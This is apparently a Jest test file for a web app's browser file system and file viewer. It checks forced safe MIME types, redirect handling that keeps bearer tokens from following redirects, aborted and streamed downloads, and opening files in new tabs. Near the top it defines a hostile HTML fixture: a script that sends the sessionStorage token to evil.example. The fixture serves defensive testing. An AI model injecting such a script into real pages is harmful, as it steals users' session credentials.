import { blobOf, objectUrlOf, systemFileSystem } from './systemFileSystem.web';
import { systemFileViewer } from '../fileViewer/systemFileViewer.web';

// The browser forms of the file system and the file viewer, over stand-ins of the page's
// fetch, window and document.

const HOSTILE_PAGE = '<script>fetch("https://evil.example/?t=" + sessionStorage.token)</script>';

function answer(body: string, init: { status?: number; type?: string; redirected?: boolean } = {}) {
  return {
    status: init.status ?? 200,
    type: init.redirected ? 'opaqueredirect' : 'basic',
    blob: async () => new Blob([body], { type: init.type ?? 'text/html' }),
  };
}

const fetchMock = jest.fn();
let objectUrls = 0;
const page = {
  open: jest.fn(),
  links: [] as { href: string; download: string; rel: string; clicked: boolean }[],
  activation: { isActive: true } as { isActive: boolean } | undefined,
};

const globals = globalThis as Record<string, unknown>;
const saved = ['fetch', 'window', 'document', 'navigator', 'FileReader'].map((name) => [
  name,
  globals[name],
]);

beforeEach(() => {
  fetchMock.mockReset();
  page.open.mockReset();
  page.links = [];
  page.activation = { isActive: true };
  globals.fetch = fetchMock;
  globals.window = { open: page.open };
  globals.navigator = {
    get userActivation() {
      return page.activation;
    },
  };
  globals.document = {
    body: { appendChild: () => undefined },
    createElement: () => {
      const link = { href: '', download: '', rel: '', clicked: false, remove: () => undefined };
      page.links.push(link);
      return Object.assign(link, { click: () => (link.clicked = true) });
    },
  };
  jest.spyOn(URL, 'createObjectURL').mockImplementation(() => `blob:app/${(objectUrls += 1)}`);
  jest.spyOn(URL, 'revokeObjectURL').mockImplementation(() => undefined);
});
afterEach(async () => {
  await systemFileSystem.delete('memory://caches/');
});
afterAll(() => saved.forEach(([name, value]) => (globals[name as string] = value)));

describe('downloads in the browser', () => {
  it.each<[string, string, string]>([
    [
      'an HTML page under a .html name',
      'memory://caches/documents/0/1/page.html',
      'application/octet-stream',
    ],
    ['an SVG picture', 'memory://caches/documents/0/1/plan.svg', 'application/octet-stream'],
    ['an HTML page posing as a PDF', 'memory://caches/documents/0/1/plan.pdf', 'application/pdf'],
    [
      'a name without extension',
      'memory://caches/documents/0/1/document',
      'application/octet-stream',
    ],
  ])('keep %s under an allowed type, never the answer’s', async (_case, fileUri, type) => {
    fetchMock.mockResolvedValue(answer(HOSTILE_PAGE, { type: 'text/html' }));
    await expect(systemFileSystem.download('https://p.example/f', fileUri)).resolves.toEqual({
      status: 200,
    });
    expect(blobOf(fileUri)?.type).toBe(type);
  });

  it('follows no redirect with the bearer token, and a refused redirect leaves no file', async () => {
    fetchMock.mockResolvedValue({ ...answer('', { redirected: true }), status: 0 });
    const fileUri = 'memory://caches/documents/0/1/a.pdf';
    const headers = { Authorization: 'Bearer tok' };
    await expect(
      systemFileSystem.download('https://p.example/a', fileUri, headers),
    ).resolves.toEqual({ status: 0 });
    expect(fetchMock).toHaveBeenCalledWith('https://p.example/a', {
      headers,
      credentials: 'omit',
      redirect: 'manual',
    });
    expect(blobOf(fileUri)).toBeUndefined();
    fetchMock.mockResolvedValue(answer('x', { type: 'application/pdf' }));
    await systemFileSystem.download('https://cdn.example/a', fileUri, {});
    expect(fetchMock).toHaveBeenLastCalledWith('https://cdn.example/a', {
      headers: {},
      credentials: 'omit',
      redirect: 'follow',
    });
  });

  it('keeps nothing of a refused answer, and deletes a folder with its files', async () => {
    fetchMock.mockResolvedValue(answer('not found', { status: 404 }));
    await systemFileSystem.download('https://p.example/a', 'memory://caches/documents/0/1/a.pdf');
    expect(blobOf('memory://caches/documents/0/1/a.pdf')).toBeUndefined();
    fetchMock.mockResolvedValue(answer('%PDF', { type: 'application/pdf' }));
    await systemFileSystem.download('https://p.example/a', 'memory://caches/documents/0/1/a.pdf');
    await systemFileSystem.download('https://p.example/b', 'memory://caches/other.pdf');
    await systemFileSystem.delete('memory://caches/documents/');
    expect(blobOf('memory://caches/documents/0/1/a.pdf')).toBeUndefined();
    expect(blobOf('memory://caches/other.pdf')).toBeDefined();
  });

  it('hands its signal to fetch, and keeps nothing once stopped while the body came', async () => {
    const fileUri = 'memory://caches/documents/0/1/a.pdf';
    const controller = new AbortController();
    let body: (blob: Blob) => void = () => undefined;
    fetchMock.mockResolvedValue({
      status: 200,
      type: 'basic',
      blob: () => new Promise<Blob>((resolve) => (body = resolve)),
    });
    const download = systemFileSystem.download(
      'https://p.example/a',
      fileUri,
      {},
      {
        signal: controller.signal,
      },
    );
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(fetchMock.mock.calls[0][1].signal).toBe(controller.signal);
    controller.abort();
    body(new Blob(['%PDF']));
    await expect(download).rejects.toMatchObject({ name: 'AbortError' });
    expect(blobOf(fileUri)).toBeUndefined();
    await expect(
      systemFileSystem.download('https://p.example/a', fileUri, {}, { signal: controller.signal }),
    ).rejects.toMatchObject({ name: 'AbortError' });
    expect(fetchMock).toHaveBeenCalledTimes(1);
  });

  it('reads the body part by part, telling each part, and keeps it whole', async () => {
    const parts = ['%PDF-', '1.7 ', 'fin'].map((part) => new TextEncoder().encode(part));
    fetchMock.mockResolvedValue({
      status: 200,
      type: 'basic',
      body: {
        getReader: () => ({
          read: async () => {
            const value = parts.shift();
            return value ? { done: false, value } : { done: true, value: undefined };
          },
        }),
      },
      blob: () => Promise.reject(new Error('read as a stream')),
    });
    const fileUri = 'memory://caches/documents/0/1/a.pdf';
    const onProgress = jest.fn();
    await expect(
      systemFileSystem.download('https://p.example/a', fileUri, {}, { onProgress }),
    ).resolves.toEqual({ status: 200 });
    expect(onProgress).toHaveBeenCalledTimes(3);
    expect(await blobOf(fileUri)?.text()).toBe('%PDF-1.7 fin');
    expect(blobOf(fileUri)?.type).toBe('application/pdf');
  });

  it('reads a file whole or only some of its bytes', async () => {
    // The page's reader, over Node's blobs.
    globals.FileReader = class {
      result: string | null = null;
      error: unknown = null;
      onload: () => void = () => undefined;
      onerror: () => void = () => undefined;
      readAsDataURL(blob: Blob) {
        void blob.arrayBuffer().then((bytes) => {
          this.result = `data:${blob.type};base64,${Buffer.from(bytes).toString('base64')}`;
          this.onload();
        });
      }
    };
    const fileUri = 'memory://caches/documents/0/1/a.txt';
    fetchMock.mockResolvedValue(answer('0123456789', { type: 'text/plain' }));
    await systemFileSystem.download('https://p.example/a', fileUri);
    await expect(systemFileSystem.readAsBase64(fileUri)).resolves.toBe(btoa('0123456789'));
    await expect(systemFileSystem.readAsBase64(fileUri, { position: 2, length: 3 })).resolves.toBe(
      btoa('234'),
    );
    await expect(systemFileSystem.readAsBase64(fileUri, { position: 0, length: 16 })).resolves.toBe(
      btoa('0123456789'),
    );
  });
});

describe('the file viewer in the browser', () => {
  async function downloaded(fileUri: string) {
    fetchMock.mockResolvedValue(answer('content', { type: 'text/html' }));
    await systemFileSystem.download('https://p.example/f', fileUri);
    return objectUrlOf(fileUri);
  }

  it('opens a PDF in a new tab that keeps no hold on the app', async () => {
    const url = await downloaded('memory://caches/documents/0/5/Plan.pdf');
    await expect(
      systemFileViewer.open('memory://caches/documents/0/5/Plan.pdf', { displayName: 'Plan.pdf' }),
    ).resolves.toBe(true);
    expect(page.open).toHaveBeenCalledWith(url, '_blank', 'noopener,noreferrer');
    expect(page.links).toEqual([]);
  });

  it.each<[string, string, { isActive: boolean } | undefined]>([
    [
      'a file the browser would not show',
      'memory://caches/documents/0/5/page.html',
      { isActive: true },
    ],
    [
      'a tab the browser would block after a slow download',
      'memory://caches/documents/0/5/Plan.pdf',
      { isActive: false },
    ],
  ])('hands %s to the downloads under its name', async (_case, fileUri, activation) => {
    const url = await downloaded(fileUri);
    page.activation = activation;
    await expect(systemFileViewer.open(fileUri, { displayName: 'Mon document' })).resolves.toBe(
      true,
    );
    expect(page.open).not.toHaveBeenCalled();
    expect(page.links).toEqual([
      expect.objectContaining({ href: url, download: 'Mon document', clicked: true }),
    ]);
  });

  it('without the activation flag, falls back to the downloads when the tab is refused', async () => {
    const fileUri = 'memory://caches/documents/0/5/Plan.pdf';
    await downloaded(fileUri);
    page.activation = undefined;
    const tab = { opener: 'app' as unknown };
    page.open.mockReturnValueOnce(tab).mockReturnValueOnce(null);
    await systemFileViewer.open(fileUri, { displayName: 'Plan.pdf' });
    expect(tab.opener).toBeNull();
    expect(page.links).toEqual([]);
    await systemFileViewer.open(fileUri, { displayName: 'Plan.pdf' });
    expect(page.links).toHaveLength(1);
  });

  it('answers false for a file it does not hold', async () => {
    await expect(
      systemFileViewer.open('memory://caches/none.pdf', { displayName: 'x' }),
    ).resolves.toBe(false);
  });
});
